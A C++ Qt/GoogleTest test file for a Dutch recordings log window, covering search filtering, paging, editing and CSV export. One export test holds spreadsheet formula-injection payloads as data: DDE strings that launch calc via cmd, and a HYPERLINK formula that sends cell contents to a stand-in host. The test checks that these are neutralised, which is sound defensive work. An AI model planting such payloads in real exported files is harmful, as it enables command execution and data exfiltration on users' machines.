/*
 * Exercises the find fields, paging, saving and export of the recordings log window TfrmLog.
 * Recordings are written through Data->LogRecording and UpdateRecordingMeta or, in bulk, by one
 * recursive SQL insert. The window is then driven through its named child widgets and checked
 * through its grid model, its count label and the database. Find waits on the window's tmrFind
 * timer, which is what lets typed search text take effect. Exported CSV files are parsed by an
 * external python3 process with a strict csv reader, and each modal dialog is answered by a
 * WhenModal callback registered before the click that opens it.
 */
#include "base/RegionalText.h"
#include "control/recording/LogExport.h"
#include "data/uData.h"
#include "support/SqlHelpers.h"
#include "ui/DialogTestKit.h"
#include "ui/ListingGrid.h"
#include "ui/uLog.h"

#include <QCheckBox>
#include <QDateEdit>
#include <QDesktopServices>
#include <QDir>
#include <QFileDialog>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLabel>
#include <QLineEdit>
#include <QMessageBox>
#include <QProcess>
#include <QPushButton>
#include <QTableView>
#include <QTimer>
#include <QUrl>
#include <gtest/gtest.h>

namespace {

// Stands in for the desktop's file manager: keeps the addresses it is asked to open.
class TUrlCatcher : public QObject {
    Q_OBJECT
public:
    // Every URL the desktop services were asked to open, in the order asked.
    QList<QUrl> Opened;

public slots:
    // QDesktopServices::setUrlHandler names this slot as a string. It must therefore stay a slot
    // with this name and a single QUrl argument.
    void Open(const QUrl& Url) { Opened << Url; }
};

class LogFindTest : public DatabaseTest {
protected:
    // One recording to log. The fields after Persons have defaults, so a brace list of moment,
    // title and persons logs an MP3 preset with file x.mp3.
    struct TRow {
        const char* Moment;
        QString Title;
        QString Persons;
        const char* Preset = "MP3 128 Kbit Stereo";
        const char* FileName = "x.mp3";
    };

    // Logs the recording as number 1 under /opnames/<FileName>, then sets its title and persons,
    // and returns the new id. Only the preset's name is set; its format stays the TPreset default,
    // which the export test compares against.
    int32_t Log(const TRow& Row) {
        TPreset P;
        P.Name = Row.Preset;
        const QDateTime At = QDateTime::fromString(Row.Moment, "yyyy-MM-dd HH:mm:ss");
        const int32_t Id =
            Data->LogRecording(P, At, 1, Row.FileName, QString("/opnames/") + Row.FileName);
        Data->UpdateRecordingMeta(Id, Row.Title, Row.Persons);
        return Id;
    }

    // The rows of the CSV file at Path as Python's csv module reads them (strictly).
    static QJsonArray ReadCsv(const QString& Path) {
        // Python prints all rows as one JSON array. Output that is not JSON becomes an empty
        // array, which the callers' size assertions then reject. The process gets 30 seconds, and
        // on a non-zero exit its error text is printed with the failure.
        QProcess Python;
        Python.start("python3", {"-c",
                                 "import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f, strict=True))))",
                                 Path});
        EXPECT_TRUE(Python.waitForFinished(30000));
        EXPECT_EQ(Python.exitCode(), 0) << Python.readAllStandardError().toStdString();
        return QJsonDocument::fromJson(Python.readAllStandardOutput()).array();
    }

    // Count recordings, one a minute from 2026-02-01 00:00 on, titled "Reeks <n>".
    void LogMany(int Count) {
        // QString::arg replaces only %1 with Count; strftime's %Y, %m and the like are not
        // numbered markers and pass through unchanged. Row i starts i-1 minutes after the first,
        // so higher title numbers are newer and "Reeks <Count>" is the newest. Every row gets hour
        // 0, number 1 and the file /opnames/<i>.mp3.
        QSqlQuery(Data->Connection())
            .exec(QString("WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i+1 FROM n WHERE "
                          "i<%1) INSERT INTO recordings(rec_dt,rec_date,rec_hour,rec_number,"
                          "title,persons,filepath) SELECT strftime('%Y-%m-%d %H:%M:%S', "
                          "'2026-02-01', '+' || (i-1) || ' minutes'),'2026-02-01',0,1,"
                          "'Reeks ' || i,'','/opnames/' || i || '.mp3' FROM n")
                      .arg(Count));
    }

    template <class T> static T* Child(TfrmLog& Window, const char* Name) {
        return Window.findChild<T*>(Name);
    }
    static QTableView* Grid(TfrmLog& Window) { return Child<QTableView>(Window, "grd"); }

    // Fills in the find fields as the operator would and waits until the listing is read.
    static void Find(TfrmLog& Window, const QString& Text, QDate From = {}, QDate To = {}) {
        // An invalid From ticks "all dates", which disables both date edits, so To is then ignored
        // as well.
        Child<QCheckBox>(Window, "chkAllDates")->setChecked(!From.isValid());
        if (From.isValid()) {
            Child<QDateEdit>(Window, "dteFrom")->setDate(From);
            Child<QDateEdit>(Window, "dteTo")->setDate(To);
        }
        Child<QLineEdit>(Window, "edtFind")->setText(Text);
        const QTimer* Delay = Child<QTimer>(Window, "tmrFind");
        // qWaitFor gives up after its default five seconds. It returns at once if none of the
        // edits above started the timer.
        EXPECT_TRUE(QTest::qWaitFor([Delay] { return !Delay->isActive(); }));
    }

    // The ids of every row the listing has, top to bottom, reading it to the end.
    static QList<int32_t> ListedIds(TfrmLog& Window) {
        QAbstractItemModel* Model = Grid(Window)->model();
        // fetchMore with an empty parent reads the next page; the loop stops once the model
        // reports nothing left to read.
        while (Model->canFetchMore({}))
            Model->fetchMore({});
        QList<int32_t> Ids;
        for (int Row = 0; Row < Model->rowCount(); ++Row)
            Ids << Model->index(Row, 0).data().toInt();
        return Ids;
    }

    // Column is pasted into the SQL, so it may be an expression. An id with no row gives an empty
    // string.
    QString Stored(int32_t Id, const char* Column) {
        return SqlRows(Data->Connection(),
                       QString("SELECT %1 FROM recordings WHERE id=%2").arg(Column).arg(Id))
            .value(0)
            .value(0);
    }
};

} // namespace

TEST_F(LogFindTest, DaysAndTextNarrowTheListingToExactlyTheMatchingRecordings) {
    const int32_t Rock = Log({"2026-01-04 23:59:59", "Rock 'n' roll", "Anna"});
    const int32_t Percent = Log({"2026-01-05 00:00:00", "100% live", "Bert"});
    const int32_t Underscore = Log({"2026-01-05 12:00:00", "snake_case uur", "Carla"});
    const int32_t Accented = Log({"2026-01-05 23:59:59", "Nieuws", "Émile Zola"});
    const int32_t Wav =
        Log({"2026-01-06 00:00:00", "", "", "WAV 44 kHz Stereo", "06012026001.wav"});
    const int32_t Thousand = Log({"2026-01-06 08:00:00", "1000 live", "dirk"});
    const QDate Jan5(2026, 1, 5), Jan6(2026, 1, 6);
    struct Case {
        QString Text;
        QDate From, To;
        QList<int32_t> Ids;
        QString Count;
    };
    // Each case checks the listed ids, the singular or plural count label, and the current row.
    // "%" and "_" must match literally, not as LIKE wildcards, and a backslash matches nothing.
    // Case is ignored, accented letters included. Persons, preset name and file name are searched
    // as well as the title. A day range includes a day's first and last second, and a range that
    // ends before it starts lists nothing.
    const Case Cases[] = {
        {"", {}, {}, {Thousand, Wav, Accented, Underscore, Percent, Rock}, "6 opnamen"},
        {"%", {}, {}, {Percent}, "1 opname"},
        {"100%", {}, {}, {Percent}, "1 opname"},
        {"_", {}, {}, {Underscore}, "1 opname"},
        {"'n'", {}, {}, {Rock}, "1 opname"},
        {"\\", {}, {}, {}, "0 opnamen"},
        {"ROCK", {}, {}, {Rock}, "1 opname"},
        {"émile", {}, {}, {Accented}, "1 opname"},
        {"ÉMILE ZOLA", {}, {}, {Accented}, "1 opname"},
        {"bert", {}, {}, {Percent}, "1 opname"},
        {"wav 44", {}, {}, {Wav}, "1 opname"},
        {"06012026", {}, {}, {Wav}, "1 opname"},
        {"live", {}, {}, {Thousand, Percent}, "2 opnamen"},
        {"", Jan5, Jan5, {Accented, Underscore, Percent}, "3 opnamen"},
        {"", Jan6, Jan6, {Thousand, Wav}, "2 opnamen"},
        {"live", Jan5, Jan6, {Thousand, Percent}, "2 opnamen"},
        {"", Jan6, Jan5, {}, "0 opnamen"},
    };
    // One window serves every case, so each find must fully replace the narrowing left by the one
    // before.
    TfrmLog Window(Data.get(), Dir.path());
    for (const Case& C : Cases) {
        SCOPED_TRACE(QString("'%1' %2..%3")
                         .arg(C.Text, C.From.toString(Qt::ISODate), C.To.toString(Qt::ISODate))
                         .toStdString());
        Find(Window, C.Text, C.From, C.To);
        EXPECT_EQ(ListedIds(Window), C.Ids);
        EXPECT_EQ(Child<QLabel>(Window, "lblCount")->text(), C.Count);
        // After each find the top row becomes current; -1 means no row is current.
        EXPECT_EQ(Grid(Window)->currentIndex().row(), C.Ids.isEmpty() ? -1 : 0);
    }
}

TEST_F(LogFindTest, TheDatesCountOnlyWhileAllDatesIsOff) {
    Log({"2025-06-01 10:00:00", "Vorig jaar", ""});
    TfrmLog Window(Data.get(), Dir.path());
    // On opening, "all dates" is on, the date edits are disabled and offer a calendar popup, and
    // the count covers every recording.
    EXPECT_TRUE(Child<QCheckBox>(Window, "chkAllDates")->isChecked());
    EXPECT_FALSE(Child<QDateEdit>(Window, "dteFrom")->isEnabled());
    EXPECT_TRUE(Child<QDateEdit>(Window, "dteFrom")->calendarPopup());
    EXPECT_EQ(Child<QLabel>(Window, "lblCount")->text(), "1 opname");

    // A range of a year that holds none of the recordings counts zero. Turning "all dates" back on
    // brings the recording back.
    Find(Window, "", QDate(2026, 1, 1), QDate(2026, 12, 31));
    EXPECT_TRUE(Child<QDateEdit>(Window, "dteTo")->isEnabled());
    EXPECT_EQ(Child<QLabel>(Window, "lblCount")->text(), "0 opnamen");
    Find(Window, "");
    EXPECT_EQ(Child<QLabel>(Window, "lblCount")->text(), "1 opname");
}

TEST_F(LogFindTest, SavingARowOfANarrowedListingWritesThatRecording) {
    const int32_t Morning = Log({"2026-01-05 08:00:00", "Ochtend live", ""});
    const int32_t Other = Log({"2026-01-05 09:00:00", "Muziek", ""});
    const int32_t Evening = Log({"2026-01-05 20:00:00", "Avond live", ""});
    TfrmLog Window(Data.get(), Dir.path());
    // "live" leaves Evening (20:00) at row 0 and Morning (08:00) at row 1, which is then made
    // current.
    Find(Window, "live");
    Grid(Window)->setCurrentIndex(Grid(Window)->model()->index(1, 0));
    Child<QLineEdit>(Window, "edtTitle")->setText("Ochtend live, herhaling");
    Child<QLineEdit>(Window, "edtPersons")->setText("Anna");
    // The save writes only the current row's recording, and the other two keep their titles. The
    // new title still contains "live", so Morning stays listed at row 1 and current.
    QTest::mouseClick(Child<QPushButton>(Window, "btnSave"), Qt::LeftButton);
    EXPECT_EQ(Stored(Morning, "title"), "Ochtend live, herhaling");
    EXPECT_EQ(Stored(Morning, "persons"), "Anna");
    EXPECT_EQ(Stored(Evening, "title"), "Avond live");
    EXPECT_EQ(Stored(Other, "title"), "Muziek");
    EXPECT_EQ(ListedIds(Window), (QList<int32_t>{Evening, Morning}));
    EXPECT_EQ(Grid(Window)->currentIndex().row(), 1);

    // A title that no longer matches takes its row out of the listing.
    Child<QLineEdit>(Window, "edtTitle")->setText("Ochtend");
    // Calling btnSaveClick directly has the same effect as clicking the button.
    Window.btnSaveClick();
    EXPECT_EQ(Stored(Morning, "title"), "Ochtend");
    // The listing is reread with the find text still in force, so Morning drops out and the count
    // falls to one.
    EXPECT_EQ(ListedIds(Window), (QList<int32_t>{Evening}));
    EXPECT_EQ(Child<QLabel>(Window, "lblCount")->text(), "1 opname");
}

TEST_F(LogFindTest, OpeningALongLogReadsOnlyItsFirstPage) {
    LogMany(5000);
    TfrmLog Window(Data.get(), Dir.path());
    Window.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&Window));
    QAbstractItemModel* Model = Grid(Window)->model();
    // Opening reads only one page, yet the label counts all 5000 recordings, formatted by
    // GroupedNumber. Column 6 is the title, and the newest, "Reeks 5000", is on top.
    EXPECT_EQ(Model->rowCount(), TListing::PageSize);
    EXPECT_TRUE(Model->canFetchMore({}));
    EXPECT_EQ(Child<QLabel>(Window, "lblCount")->text(), GroupedNumber(5000) + " opnamen");
    EXPECT_EQ(Model->index(0, 6).data().toString(), "Reeks 5000");

    // Scrolling to the end reads the next page, which goes on where the first stopped.
    Grid(Window)->scrollToBottom();
    // Processing events lets the view ask the model for more rows after the scroll. Row r holds
    // "Reeks <5000 - r>", so row PageSize starts the second page exactly where the first ended.
    QApplication::processEvents();
    EXPECT_EQ(Model->rowCount(), 2 * TListing::PageSize);
    EXPECT_EQ(Model->index(TListing::PageSize, 6).data().toString(),
              QString("Reeks %1").arg(5000 - TListing::PageSize));
}

TEST_F(LogFindTest, SavingARowFarDownKeepsItCurrentAndTheRowsAboveIt) {
    LogMany(700);
    TfrmLog Window(Data.get(), Dir.path());
    QAbstractItemModel* Model = Grid(Window)->model();
    while (Model->rowCount() < 600)
        Model->fetchMore({});
    Grid(Window)->setCurrentIndex(Model->index(650, 0));
    const int32_t Id = Model->index(650, 0).data().toInt();
    Child<QLineEdit>(Window, "edtTitle")->setText("Gevonden");
    Window.btnSaveClick();
    EXPECT_EQ(Stored(Id, "title"), "Gevonden");
    // After the save the listing is read again at least down to the current row: row 650 is still
    // current, holds the same id and shows the new title.
    EXPECT_EQ(Grid(Window)->currentIndex().row(), 650);
    EXPECT_EQ(Model->index(650, 0).data().toInt(), Id);
    EXPECT_EQ(Model->index(650, 6).data().toString(), "Gevonden");
}

TEST_F(LogFindTest, ExportWritesEveryMatchingRowAsCsvThatPythonReadsBack) {
    LogMany(300);
    // Comma, double quotes, a line break and a semicolon in one title, plus commas in persons and
    // file name, exercise CSV quoting.
    const QString Tricky = "Gesprek, \"live\"\nmet \"quotes\"; tweede regel";
    const int32_t Id = Log({"2026-03-01 14:05:09", Tricky, "Zoë, Bert", "OPUS 64", "a,b.opus"});
    Log({"2026-03-02 10:00:00", "Niet gezocht", ""});
    TfrmLog Window(Data.get(), Dir.path());
    // "ee" matches every "Reeks" title and the tricky title but not "Niet gezocht", which makes
    // 301 matches. The grid has read fewer rows than that, so the export cannot simply copy what
    // the grid holds.
    Find(Window, "ee");
    ASSERT_LT(Grid(Window)->model()->rowCount(), 301);

    // Registered before the click, this answers the file dialog, which must be a save dialog
    // proposing opnamen.csv.
    auto Watch = WhenModal<QFileDialog>([this](QFileDialog* Browser) {
        EXPECT_EQ(Browser->acceptMode(), QFileDialog::AcceptSave);
        EXPECT_EQ(QFileInfo(Browser->selectedFiles().value(0)).fileName(), "opnamen.csv");
        // Typed without its extension, which the browser adds.
        Browser->findChild<QLineEdit*>("fileNameEdit")->setText(Dir.filePath("uitvoer"));
        static_cast<QDialog*>(Browser)->accept();
    });
    QPushButton* Export = Child<QPushButton>(Window, "btnExport");
    QTest::mouseClick(Export, Qt::LeftButton);
    // The export runs in the background and the button is re-enabled when it ends; the test waits
    // up to 30 seconds for that.
    ASSERT_TRUE(QTest::qWaitFor([Export] { return Export->isEnabled(); }, 30000));

    const QJsonArray Rows = ReadCsv(Dir.filePath("uitvoer.csv"));
    // One heading line, then the 300 series rows and the tricky row.
    ASSERT_EQ(Rows.size(), 1 + 300 + 1);
    EXPECT_EQ(Rows[0].toVariant().toStringList(),
              (QStringList{"id", "Datum/tijd", "Uur", "Nr", "Formaat", "Preset", "Titel",
                           "Personen", "Duur(s)", "filepath", "Zegel"}));
    // The tricky row is the newest, so it comes first. Its moment is written in ISO form with a T,
    // its duration as 0, and its seal column as "niet verzegeld".
    EXPECT_EQ(Rows[1].toVariant().toStringList(),
              (QStringList{QString::number(Id), "2026-03-01T14:05:09", "14", "1",
                           FormatToStr(TPreset().Format), "OPUS 64", Tricky, "Zoë, Bert", "0",
                           "/opnames/a,b.opus", "niet verzegeld"}));
    // The rows the grid never read are there too, newest first, to the oldest.
    EXPECT_EQ(Rows[2].toArray()[6].toString(), "Reeks 300");
    EXPECT_EQ(Rows[301].toArray()[1].toString(), "2026-02-01T00:00:00");
    EXPECT_EQ(Rows[301].toArray()[6].toString(), "Reeks 1");
}

// A title or a name that a spreadsheet program would take for a formula (and run) is written
// with a single quote in front, inside the quotes, so that it opens as the text it is.
TEST_F(LogFindTest, ExportWritesFormulaLikeFieldsAsText) {
    const struct {
        QString Stored;
        QString Exported;
    } Cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
         "'=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")"},
        {"+31 20 555 0100", "'+31 20 555 0100"},
        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
        {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "'\r=1+1"},
        {"Nieuws = 1+1", "Nieuws = 1+1"},
        {"'Aanhalingsteken'", "'Aanhalingsteken'"},
        {"", ""},
    };
    // Each case is logged one minute after the previous one, with title and persons both set to
    // the case's text.
    int Minute = 0;
    for (const auto& C : Cases)
        Log({qPrintable(QString("2026-03-01 14:%1:00").arg(Minute++, 2, 10, QChar('0'))), C.Stored,
             C.Stored});
    const QString Path = Dir.filePath("uitvoer.csv");
    // Exports directly, without the window; an empty TLogFilter lists every recording.
    ExportLogCsv(*Data, TLogFilter(), Path);

    const QJsonArray Rows = ReadCsv(Path);
    ASSERT_EQ(Rows.size(), 1 + int(std::size(Cases)));
    // Newest first: the last case on the first line.
    for (int I = 0; I < int(std::size(Cases)); ++I) {
        const QJsonArray Row = Rows[int(std::size(Cases)) - I].toArray();
        EXPECT_EQ(Row[6].toString(), Cases[I].Exported) << "Titel " << I;
        EXPECT_EQ(Row[7].toString(), Cases[I].Exported) << "Personen " << I;
    }
    QFile Raw(Path);
    ASSERT_TRUE(Raw.open(QIODevice::ReadOnly));
    // In the raw file the prefixed field is still enclosed in double quotes, with the apostrophe
    // inside them.
    EXPECT_TRUE(Raw.readAll().contains(",\"'+31 20 555 0100\",\"'+31 20 555 0100\","));
}

TEST_F(LogFindTest, AnExportThatCannotBeWrittenSaysWhyInDutch) {
    Log({"2026-03-01 14:00:00", "Iets", ""});
    TfrmLog Window(Data.get(), Dir.path());
    // The folder chosen is gone by the time the file is written, as an unplugged disk would be.
    const QString Folder = Dir.filePath("stick");
    const QString Path = Folder + "/opnamen.csv";
    ASSERT_TRUE(QDir().mkpath(Folder));
    // The dialog deletes the folder it points at before accepting, so the export's write has
    // nowhere to go.
    auto Browse = WhenModal<QFileDialog>([&Folder](QFileDialog* Browser) {
        Browser->setDirectory(Folder);
        Browser->selectFile("opnamen.csv");
        EXPECT_TRUE(QDir(Folder).removeRecursively());
        static_cast<QDialog*>(Browser)->accept();
    });
    QString Shown;
    auto Warn = WhenModal<QMessageBox>([&Shown](QMessageBox* Box) {
        Shown = Box->text();
        Box->accept();
    });
    // Called directly; the dialog and the message box are both answered by the callbacks above.
    Window.btnExportClick();
    // The refusal comes in a message box, and the wait ends once its text has been captured.
    ASSERT_TRUE(QTest::qWaitFor([&Shown] { return !Shown.isEmpty(); }, 30000));
    EXPECT_EQ(Shown,
              "Het bestand " + Path + " kan niet worden geschreven: map of bestand bestaat niet");
    // The failed export leaves no partial file behind.
    EXPECT_FALSE(QFile::exists(Path));
}

// While another program holds the database, the export waits for it on a thread of its own: the
// window goes on answering with the button off, and the refusal comes in a box once the wait
// is over.
TEST_F(LogFindTest, AnExportWaitingForALockedDatabaseLeavesTheWindowAnswering) {
    Log({"2026-03-01 14:00:00", "Iets", ""});
    TfrmLog Window(Data.get(), Dir.path());
    auto Browse = WhenModal<QFileDialog>([this](QFileDialog* Browser) {
        Browser->findChild<QLineEdit*>("fileNameEdit")->setText(Dir.filePath("uitvoer.csv"));
        static_cast<QDialog*>(Browser)->accept();
    });
    QString Shown;
    auto Warn = WhenModal<QMessageBox>([&Shown](QMessageBox* Box) {
        Shown = Box->text();
        Box->accept();
    });
    // A second connection to the same database file. BEGIN EXCLUSIVE blocks every other
    // connection, readers included, until the rollback.
    QSqlDatabase Other = QSqlDatabase::addDatabase("QSQLITE", "ander");
    {
        Other.setDatabaseName(Dir.path() + "/db.sqlite");
        ASSERT_TRUE(Other.open());
        QSqlQuery Lock(Other);
        ASSERT_TRUE(Lock.exec("BEGIN EXCLUSIVE"));
        QPushButton* Export = Child<QPushButton>(Window, "btnExport");
        QTest::mouseClick(Export, Qt::LeftButton);
        // Right after the click the button is off and no box has appeared, so the click returned
        // while the export was still waiting.
        EXPECT_FALSE(Export->isEnabled());
        EXPECT_TRUE(Shown.isEmpty());
        ASSERT_TRUE(QTest::qWaitFor([Export] { return Export->isEnabled(); }, 30000));
        EXPECT_TRUE(QTest::qWaitFor([&Shown] { return !Shown.isEmpty(); }, 30000));
        // The rollback releases the lock only after the refusal has been seen, so the export fails
        // while the lock is still held.
        EXPECT_TRUE(Lock.exec("ROLLBACK"));
    }
    Other.close();
    // The handle is dropped before removeDatabase, because Qt reports a connection as still in use
    // while any QSqlDatabase copy of it is alive.
    Other = QSqlDatabase();
    QSqlDatabase::removeDatabase("ander");
    EXPECT_FALSE(QFile::exists(Dir.filePath("uitvoer.csv")));
}

TEST_F(LogFindTest, MapOpenenShowsTheRecordingsFolderOrSaysItIsGone) {
    const QString Folder = Dir.filePath("2026/03/01");
    ASSERT_TRUE(QDir().mkpath(Folder));
    const QDateTime At(QDate(2026, 3, 1), QTime(14, 0));
    Data->LogRecording(TPreset(), At, 1, "a.mp3", Folder + "/a.mp3");
    // The second recording is an hour later, so it is listed on top at row 0. Its folder "weg" is
    // never created.
    Data->LogRecording(TPreset(), At.addSecs(3600), 1, "b.mp3", Dir.filePath("weg/b.mp3"));
    TUrlCatcher Catcher;
    // From here every file URL passed to QDesktopServices goes to Catcher.Open instead of the
    // desktop.
    QDesktopServices::setUrlHandler("file", &Catcher, "Open");
    TfrmLog Window(Data.get(), Dir.path());

    Grid(Window)->setCurrentIndex(Grid(Window)->model()->index(1, 0));
    QTest::mouseClick(Child<QPushButton>(Window, "btnOpenFolder"), Qt::LeftButton);
    // Opening the folder of the row asks for the folder that holds the file, not for the file
    // itself.
    EXPECT_EQ(Catcher.Opened, QList<QUrl>{QUrl::fromLocalFile(Folder)});

    QString Shown;
    auto Warn = WhenModal<QMessageBox>([&Shown](QMessageBox* Box) {
        Shown = Box->text();
        Box->accept();
    });
    Grid(Window)->setCurrentIndex(Grid(Window)->model()->index(0, 0));
    QTest::mouseClick(Child<QPushButton>(Window, "btnOpenFolder"), Qt::LeftButton);
    EXPECT_EQ(Shown, "De map " + Dir.filePath("weg") + " bestaat niet (meer).");
    // The missing folder adds nothing to the list of opened URLs.
    EXPECT_EQ(Catcher.Opened.size(), 1);
    // Puts back the default handling of file URLs for the tests that follow.
    QDesktopServices::unsetUrlHandler("file");
}

#include "LogFindTest.moc"
